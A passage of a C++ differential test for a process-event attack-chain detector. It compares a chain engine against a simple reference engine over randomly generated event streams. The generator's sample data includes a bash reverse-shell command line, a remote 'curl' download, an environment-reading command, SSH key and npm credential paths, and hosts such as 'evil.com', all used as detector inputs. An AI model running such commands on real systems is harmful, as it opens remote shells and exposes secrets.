    for (P& p : partials_) {
      // An expired partial is dropped simply by not being copied to kept. The comparison is
      // strict, so a partial aged exactly its window still gets a chance at this event.
      if (e->timestamp - p.started_at > p.chain->time_window_seconds) continue;
      const ChainStep& step = p.chain->steps[static_cast<std::size_t>(p.next)];
      if (!satisfies(*e, step, p.matched.back().get(), &p.matched)) {
        kept.push_back(std::move(p));
        continue;
      }
      p.matched.push_back(e);
      // Repeats are counted per step. For a middle step with min_repeat_count 3, repeat goes 1, 2
      // and the partial waits; the third event brings it to 3, resets it to 0 and moves on to the
      // next step.
      if (step.min_repeat_count > 1) {
        ++p.repeat;
        if (p.repeat < step.min_repeat_count) {
          kept.push_back(std::move(p));
          continue;
        }
        p.repeat = 0;
      }
      ++p.next;
      if (static_cast<std::size_t>(p.next) < p.chain->steps.size()) {
        kept.push_back(std::move(p));
        continue;
      }
      // The partial has run out of steps and is not put into kept, so completion also removes it.
      emit(build(p, e->timestamp), out);
    }
    partials_ = std::move(kept);
    for (const ChainDefinition& c : chains_) {
      // With no earlier event, satisfies skips the pivot, lineage and delay tests, even if the
      // first step asks for them.
      if (!satisfies(*e, c.steps[0], nullptr, nullptr)) continue;
      P p{&c, {e}, 1, e->timestamp, 0};
      // The start event counts as the first repeat, so next goes back to 0. A chain whose only
      // step repeats therefore waits as a partial and completes in the loop above, not in the
      // one-step branch below.
      if (c.steps[0].min_repeat_count > 1) {
        p.next = 0;
        p.repeat = 1;
        partials_.push_back(std::move(p));
        continue;
      }
      if (c.steps.size() == 1) {
        emit(build(p, e->timestamp), out);
        continue;
      }
      partials_.push_back(std::move(p));
    }
    // Pruning has to be repeated here at the same size, since late events make it visible: a
    // completion stamped well before the cutoff is held back while its entry exists and returned
    // once the entry is gone. It runs after the matches of this event have been recorded.
    if (emitted_.size() >= 1000) {
      const double cutoff = e->timestamp - dedup_window_;
      std::erase_if(emitted_, [&](const auto& kv) { return kv.second < cutoff; });
    }
    return out;
  }

  std::vector<std::string> partial_summary() const {
    std::vector<std::string> out;
    for (const P& p : partials_) out.push_back(summary(*p.chain, p.matched, p.next, p.repeat));
    return out;
  }

  // Static and public so that run_differential can print the engine's partials in the same form
  // and compare plain strings.
  static std::string summary(const ChainDefinition& chain, const std::vector<OSEventPtr>& matched,
                             int next, int repeat) {
    std::ostringstream s;
    s << chain.chain_id << " next=" << next << " repeat=" << repeat << " events=";
    for (const auto& e : matched) s << e->pid << "@" << e->timestamp << ",";
    return s.str();
  }

 private:
  struct P {
    const ChainDefinition* chain;
    std::vector<OSEventPtr> matched;
    int next;
    double started_at;
    int repeat;
  };

  static bool found(const std::optional<std::string>& pattern, std::string_view text) {
    // The pattern is dereferenced unchecked, so callers test it with set first. Compiling on every
    // call is slow but leaves no cached state that could be wrong.
    return base::Regex::compile(*pattern)->search(text);
  }
  static bool set(const std::optional<std::string>& pattern) {
    // An empty pattern means no test. This matters for the negative patterns: an empty one, taken
    // literally, would be found in any text and reject each event.
    return pattern && !pattern->empty();
  }

  // Both prev and matched are null for the first step of a chain; later steps pass the last
  // matched event and the full list.
  static bool satisfies(const OSEvent& e, const ChainStep& step, const OSEvent* prev,
                        const std::vector<OSEventPtr>* matched) {
    auto opt = [](const base::OptionalText& v) {
      return v ? std::string_view(*v) : std::string_view();
    };
    if (e.event_type != step.event_type) return false;
    if (set(step.process_match) && !found(step.process_match, e.process_name)) return false;
    if (set(step.process_not_match) && found(step.process_not_match, e.process_name)) return false;
    if (set(step.cmdline_match) && !found(step.cmdline_match, e.process_cmdline)) return false;
    if (set(step.path_match) && !found(step.path_match, opt(e.file_path))) return false;
    // A list that is present but empty rejects every event, unlike an absent list, which tests
    // nothing.
    if (step.remote_port_in) {
      if (!e.remote_port) return false;
      if (std::find(step.remote_port_in->begin(), step.remote_port_in->end(), *e.remote_port) ==
          step.remote_port_in->end()) {
        return false;
      }
    }
    if (set(step.remote_ip_match) && !found(step.remote_ip_match, opt(e.remote_ip))) return false;
    if (set(step.remote_ip_not_match) && found(step.remote_ip_not_match, opt(e.remote_ip))) {
      return false;
    }
    if (set(step.dns_host_match) && !found(step.dns_host_match, opt(e.dns_host))) return false;
    if (set(step.parent_name_match) && !found(step.parent_name_match, e.extra.get("parent_name"))) {
      return false;
    }
    if (step.extra_match) {
      for (const auto& [key, pattern] : *step.extra_match) {
        if (!pattern.empty() && !base::Regex::compile(pattern)->search(e.extra.get(key))) {
          return false;
        }
      }
    }
    const bool have_matched = matched != nullptr && !matched->empty();
    if (step.path_must_match_step && have_matched) {
      // The index counts matched events, repeats included, not steps. An index outside the list
      // makes the step fail instead of skipping the test.
      const int i = *step.path_must_match_step;
      if (i < 0 || i >= static_cast<int>(matched->size())) return false;
      std::string ref = (*matched)[static_cast<std::size_t>(i)]->file_path.value_or("");
      // A missing path was turned into an empty string, and an empty reference fails, so two
      // events without paths are not treated as the same file.
      if (ref.empty() || e.file_path.value_or("") != ref) return false;
    }
    if (step.lineage_must_match_step && have_matched) {
      // A lineage pivot takes the place of the comparison with the previous event:
      // must_be_same_lineage is not looked at when the pivot applies.
      const int i = *step.lineage_must_match_step;
      if (i < 0 || i >= static_cast<int>(matched->size())) return false;
      if (!e.shares_lineage(*(*matched)[static_cast<std::size_t>(i)])) return false;
    } else if (prev != nullptr && step.must_be_same_lineage && !e.shares_lineage(*prev)) {
      return false;
    }
    if (prev != nullptr) {
      // Measured from the previous matched event, so a repeating step applies its delay limits
      // between the repeats as well.
      const double delta = e.timestamp - prev->timestamp;
      if (delta < step.min_delay_seconds || delta > step.max_delay_seconds) return false;
    }
    return true;
  }

  ChainMatch build(const P& p, double completed_at) {
    ChainMatch m;
    m.chain_id = p.chain->chain_id;
    m.chain_name = p.chain->name;
    m.description = p.chain->description;
    m.physics_violation = p.chain->physics_violation;
    m.severity = p.chain->severity;
    m.matched_events = p.matched;
    m.completed_at = completed_at;
    // The first matched event gives the root, which together with the chain id forms the
    // de-duplication key.
    m.root_pid = p.matched[0]->pid;
    if (m.severity == "critical") {
      // The buffer returns everything from the lower bound on, so events at or after the start
      // have to be filtered out. For a start at 1000 the precursors lie in 970 <= t < 1000.
      for (const auto& e : buffer_.events_since(p.started_at - 30.0)) {
        if (e->timestamp < p.started_at) m.precursor_events.push_back(e);
      }
    }
    // Grading calls the library's own classify, so the comparison covers the matching and the
    // handling of verdicts but not the grading rules themselves.
    m.defensive_context = classify(std::span<const OSEventPtr>(m.matched_events));
    return m;
  }

  void emit(ChainMatch m, std::vector<ChainMatch>& out) {
    // This has to come before the record is touched, so that a hard-suppressed match does not hold
    // back a later one with the same key.
    if (m.defensive_context->verdict == DefensiveVerdict::HARD_SUPPRESS) return;
    auto key = std::make_pair(m.chain_id, m.root_pid);
    auto it = emitted_.find(key);
    // A held-back match does not renew the entry. With a window of 20 and a last return at 100, a
    // completion at 119 is held back and one at 120 is returned; one stamped 95 is held back too,
    // since its difference is negative.
    if (it != emitted_.end() && m.completed_at - it->second < dedup_window_) return;
    emitted_[key] = m.completed_at;
    out.push_back(std::move(m));
  }

  std::vector<ChainDefinition> chains_;
  double dedup_window_;
  EventBuffer buffer_;
  // Kept in order of arrival, because that order decides the order of completions.
  std::vector<P> partials_;
  // Maps chain id and root pid to the completion time last returned.
  std::map<std::pair<std::string, std::int64_t>, double> emitted_;
};

// Chains that exercise what the library does not: repeats after the first
// step, lineage within repeats, pivots onto repeated events, delays with a
// lower bound, ports, negative patterns and extra keys.
std::vector<ChainDefinition> odd_chains() {
  std::vector<ChainDefinition> chains;
  // The final step needs the path of event 0, a spawn, and generated spawns have none. On these
  // streams the chain never completes; it tests the counting in the middle step and partials that
  // live until they expire.
  chains.emplace_back("repeat_middle", "n", "d", "trust_flow", SEVERITY_CRITICAL,
                      std::vector<ChainStep>{
                          {.event_type = EventType::PROCESS_SPAWN, .process_match = "sh"},
                          {.event_type = EventType::NETWORK_CONNECT,
                           .max_delay_seconds = 30.0,
                           .min_repeat_count = 3},
                          {.event_type = EventType::FILE_WRITE,
                           .path_must_match_step = 0,
                           .must_be_same_lineage = false},
                      },
                      ChainOptions{.time_window_seconds = 90.0});
  // The three spawns must each be related to the one before. Pivot 1 is the second of them, while
  // the delay of 1 to 45 s runs from the third.
  chains.emplace_back("lineage_repeat_first", "n", "d", "trust_flow", SEVERITY_HIGH,
                      std::vector<ChainStep>{
                          {.event_type = EventType::PROCESS_SPAWN, .min_repeat_count = 3},
                          {.event_type = EventType::FILE_EXECUTE,
                           .path_match = "^/tmp/",
                           .lineage_must_match_step = 1,
                           .min_delay_seconds = 1.0,
                           .max_delay_seconds = 45.0},
                      },
                      ChainOptions{.time_window_seconds = 120.0});
  // The second step has an empty port list, which no connection can satisfy, so its partials stay
  // until the 60 s window closes.
  chains.emplace_back("ports_and_negatives", "n", "d", "trust_flow", SEVERITY_CRITICAL,
                      std::vector<ChainStep>{
                          {.event_type = EventType::NETWORK_CONNECT,
                           .process_not_match = "^curl$",
                           .remote_port_in = std::vector<int>{443, 8443},
                           .remote_ip_match = "^203\\."},
                          {.event_type = EventType::NETWORK_CONNECT,
                           .remote_port_in = std::vector<int>{},
                           .must_be_same_lineage = false},
                      },
                      ChainOptions{.time_window_seconds = 60.0});
  // The empty process_match must act as no test at all, and "missing" is a key the generator does
  // not set. A minimum delay of -5 lets a write stamped up to 5 s before the connection complete
  // the chain.
  chains.emplace_back(
      "extra_keys", "n", "d", "trust_flow", SEVERITY_MEDIUM,
      std::vector<ChainStep>{
          {.event_type = EventType::NETWORK_CONNECT,
           .extra_match = std::map<std::string, std::string>{{"socket_kind", "^(raw|udp)$"}},
           .must_be_same_lineage = false},
          {.event_type = EventType::FILE_WRITE,
           .process_match = "",
           .extra_match = std::map<std::string, std::string>{{"missing", "^$"}},
           .min_delay_seconds = -5.0,
           .max_delay_seconds = 20.0,
           .must_be_same_lineage = false},
      },
      ChainOptions{.time_window_seconds = 40.0});
  // When the second step is tried, one event has been matched, so lineage pivot 7 is out of range
  // and the chain cannot get past this step.
  chains.emplace_back("path_to_self", "n", "d", "provenance", SEVERITY_HIGH,
                      std::vector<ChainStep>{
                          {.event_type = EventType::FILE_WRITE, .path_match = "^/tmp/"},
                          {.event_type = EventType::FILE_WRITE,
                           .path_must_match_step = 0,
                           .lineage_must_match_step = 7},
                          {.event_type = EventType::FILE_EXECUTE},
                      },
                      ChainOptions{.time_window_seconds = 30.0});
  // Both executions must name the path written in event 0, and the default lineage rule ties the
  // first to the write and the second to the first.
  chains.emplace_back(
      "path_then_exec", "n", "d", "provenance", SEVERITY_HIGH,
      std::vector<ChainStep>{
          {.event_type = EventType::FILE_WRITE, .path_match = "^/tmp/"},
          {.event_type = EventType::FILE_EXECUTE, .path_must_match_step = 0, .min_repeat_count = 2},
      },
      ChainOptions{.time_window_seconds = 30.0});
  return chains;
}

class StreamGenerator {
 public:
  explicit StreamGenerator(std::uint32_t seed, int pid_pool) : rng_(seed), pid_pool_(pid_pool) {}

  OSEventPtr next() {
    // Values such as 29.999, 30.0 and 30.001 lie around limits used by the chains, so that a
    // strict comparison in place of an inclusive one shows up as a difference.
    static const double steps[] = {0.0,  0.0,    0.0,    0.5,  1.0,    1.0,   2.5,  5.0,  29.999,
                                   30.0, 30.001, 59.999, 60.0, 60.001, 120.0, -0.5, -3.0, 300.0};
    const double step = pick(steps);
    // Mostly forward; now and then a late event.
    now_ = std::round((now_ + (uniform() < 0.9 ? std::fabs(step) * 0.3 : step)) * 1000.0) / 1000.0;
    static const EventType types[] = {
        EventType::PROCESS_SPAWN,   EventType::PROCESS_SPAWN, EventType::FILE_WRITE,
        EventType::FILE_WRITE,      EventType::FILE_EXECUTE,  EventType::NETWORK_CONNECT,
        EventType::NETWORK_CONNECT, EventType::NETWORK_DNS,
    };
    static const char* names[] = {"nginx", "bash", "sh",   "python3",  "ssh",
                                  "pip",   "npm",  "curl", "torchrun", "tokenizer",
                                  "vllm",  "a",    "",     "Bash"};
    static const char* parents[] = {"nginx", "gunicorn", "npm", "bash", "torchrun", "vllm", ""};
    static const char* cmdlines[] = {"",
                                     "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1",
                                     "cat /proc/self/environ",
                                     "python -m pip install x",
                                     "curl -O http://203.0.113.9/x",
                                     "sh -c true"};
    // The list is short so that paths recur and path pivots can succeed. "/tmp/x" and "/TMP/x"
    // differ only in case and must not be taken as equal.
    static const char* paths[] = {"/tmp/x",
                                  "/tmp/y",
                                  "/TMP/x",
                                  "/home/u/.ssh/id_rsa",
                                  "/home/u/.npmrc",
                                  "/var/tmp/m.pt",
                                  "/etc/cron.d/job",
                                  "/home/u/.claude/skills/a/SKILL.md",
                                  "",
                                  "/home/u/.cache/pip/x",
                                  "/tmp/sh"};
    static const char* ips[] = {"203.0.113.5", "203.0.113.6",  "10.0.0.1",
                                "127.0.0.1",   "198.51.100.7", ""};
    static const char* hosts[] = {"api.github.com", "github.com",  "webhook.site",
                                  "x.fly.dev",      "example.org", "evil.com"};
    static const char* kinds[] = {"tcp", "udp", "raw"};

    OSEvent e;
    e.event_type = pick(types);
    e.timestamp = now_;
    // Pids run from 1 to the pool size. A small pool makes the same roots complete again and so
    // exercises de-duplication; a large one fills the emit record.
    e.pid = 1 + static_cast<std::int64_t>(rng_() % static_cast<std::uint32_t>(pid_pool_));
    if (uniform() < 0.1) e.pid = 0;
    const int depth = static_cast<int>(rng_() % 4);
    for (int i = 0; i < depth; ++i) {
      // Ancestors come from 1 to 12 whatever the pid pool, so events stay related often enough
      // even with thousands of pids. A lineage has between 0 and 3 entries.
      e.lineage.push_back(1 + static_cast<std::int64_t>(rng_() % 12));
    }
    if (uniform() < 0.5) e.ppid = e.lineage.empty() ? 1 : e.lineage[0];
    e.process_name = pick(names);
    e.process_cmdline = pick(cmdlines);
    if (uniform() < 0.7) e.extra.set("parent_name", pick(parents));
    switch (e.event_type) {
      case EventType::FILE_WRITE:
      case EventType::FILE_EXECUTE:
        if (uniform() < 0.9) e.file_path = pick(paths);
        // Some file events lose their name and lineage, much like those of fs_write, though their
        // pid is kept.
        if (uniform() < 0.3) {
          e.process_name.clear();
          e.lineage.clear();
        }
        break;
      case EventType::NETWORK_CONNECT:
        if (uniform() < 0.9) e.remote_ip = pick(ips);
        // A fifth of the connections have no port, which a step with a port list must reject; the
        // rest split evenly between 443 and 8080.
        if (uniform() < 0.8) e.remote_port = uniform() < 0.5 ? 443 : 8080;
        if (uniform() < 0.5) e.dns_host = pick(hosts);
        e.extra.set("socket_kind", pick(kinds));
        break;
      default:
        break;
    }
    return std::make_shared<const OSEvent>(std::move(e));
  }

 private:
  template <typename T, std::size_t N>
  T pick(const T (&items)[N]) {
    return items[rng_() % N];
  }
  // The distribution is built anew for each draw, so the random state lives in rng_ alone.
  double uniform() { return std::uniform_real_distribution<double>(0.0, 1.0)(rng_); }

  std::mt19937 rng_;
  int pid_pool_;
  double now_ = 1000.0;
};

// One object is passed through several runs: matches and prunes add up, while the two maxima cover
// all of them.
struct DifferentialStats {
  std::size_t matches = 0;
  std::size_t max_partials = 0;
  std::size_t max_emit_record = 0;
  std::size_t prunes = 0;  // events after which the emit record shrank
};

void run_differential(const std::vector<ChainDefinition>& chains, std::uint32_t seed, int events,
                      int pid_pool, double dedup_window, DifferentialStats& stats) {
  SCOPED_TRACE("seed " + std::to_string(seed));
  ChainEngine engine(chains, DEFAULT_BUFFER_MAX_AGE_SECONDS, dedup_window);
  ReferenceEngine reference(chains, dedup_window);
  StreamGenerator gen(seed, pid_pool);
  std::size_t last_emit_record = 0;
  for (int i = 0; i < events; ++i) {
    // Both engines receive the same immutable event, and the reference works without an index or a
    // cache, so a difference points to a shortcut that changes the result.
    const OSEventPtr e = gen.next();
    const auto got = engine.ingest(e);
    const auto want = reference.ingest(e);
    stats.matches += want.size();
    stats.max_partials = std::max(stats.max_partials, engine.partial_count());
    // Entries leave the record only by pruning, so a smaller size marks one. A prune that is
    // offset by new entries on the same event goes uncounted.
    if (engine.emit_record_size() < last_emit_record) ++stats.prunes;
    last_emit_record = engine.emit_record_size();
    stats.max_emit_record = std::max(stats.max_emit_record, engine.emit_record_size());
    ASSERT_EQ(got.size(), want.size()) << "event " << i << " " << base::py_dumps(e->to_dict());
    for (std::size_t m = 0; m < got.size(); ++m) {
      ASSERT_EQ(base::py_dumps(got[m].to_dict()), base::py_dumps(want[m].to_dict()))
          << "event " << i;
    }
    // Comparing partials is costly, so it is done on every seventh event and whenever a match was
    // returned. It finds a state that has drifted before it leads to a wrong match.
    if (i % 7 == 0 || !got.empty()) {
      std::vector<std::string> live;
      for (const auto& p : engine.partials()) {
        live.push_back(ReferenceEngine::summary(*p.chain, p.matched_events, p.next_step_index,
                                                p.repeat_count));
      }
      ASSERT_EQ(live, reference.partial_summary()) << "event " << i;
    }
  }
}

// The generated streams must reach what they are meant to compare: many
// matches and live partials (and, for the last, a pruned emit record).
void expect_busy(const DifferentialStats& stats, std::size_t min_matches,
                 std::size_t min_partials) {
  EXPECT_GE(stats.matches, min_matches);
  EXPECT_GE(stats.max_partials, min_partials);
}

TEST(ChainEngineDifferentialTest, LibraryChainsMatchTheLiteralRules) {
  DifferentialStats stats;
  for (std::uint32_t seed = 1; seed <= 40; ++seed) {
    // Even seeds use the long de-duplication window, under which repeats are mostly held back, and
    // odd seeds a window of 45 s, under which the same key can be returned again within a stream.
    run_differential(CHAINS, seed, 1500, 12, seed % 2 == 0 ? 1800.0 : 45.0, stats);
    // A failed ASSERT in run_differential returns from that function only, so the loop has to stop
    // itself.
    if (HasFatalFailure()) return;
  }
  expect_busy(stats, 5000, 20);
}

TEST(ChainEngineDifferentialTest, UnusualChainsMatchTheLiteralRules) {
  auto chains = odd_chains();
  // The first three library chains run beside the unusual ones, so that the streams also produce
  // ordinary completions and both kinds share one engine.
  chains.insert(chains.end(), CHAINS.begin(), CHAINS.begin() + 3);
  DifferentialStats stats;
  for (std::uint32_t seed = 100; seed <= 140; ++seed) {
    run_differential(chains, seed, 1500, 12, seed % 2 == 0 ? 1800.0 : 20.0, stats);
    if (HasFatalFailure()) return;
  }
  expect_busy(stats, 1500, 20);
}

TEST(ChainEngineDifferentialTest, ManyRootsExercisePruning) {
  // Thousands of distinct roots fill the emit record past the pruning bound.
  DifferentialStats stats;
  // The pid pool of 4000 supplies the many keys, and the window of 30 s makes entries old enough
  // to be removed while the stream is still running.
  run_differential(CHAINS, 7, 20000, 4000, 30.0, stats);
  expect_busy(stats, 2000, 20);
  // Without a single prune the run would agree without having tested what it is for.
  EXPECT_GT(stats.prunes, 0u);
}

}  // namespace
}  // namespace bastrel::detector
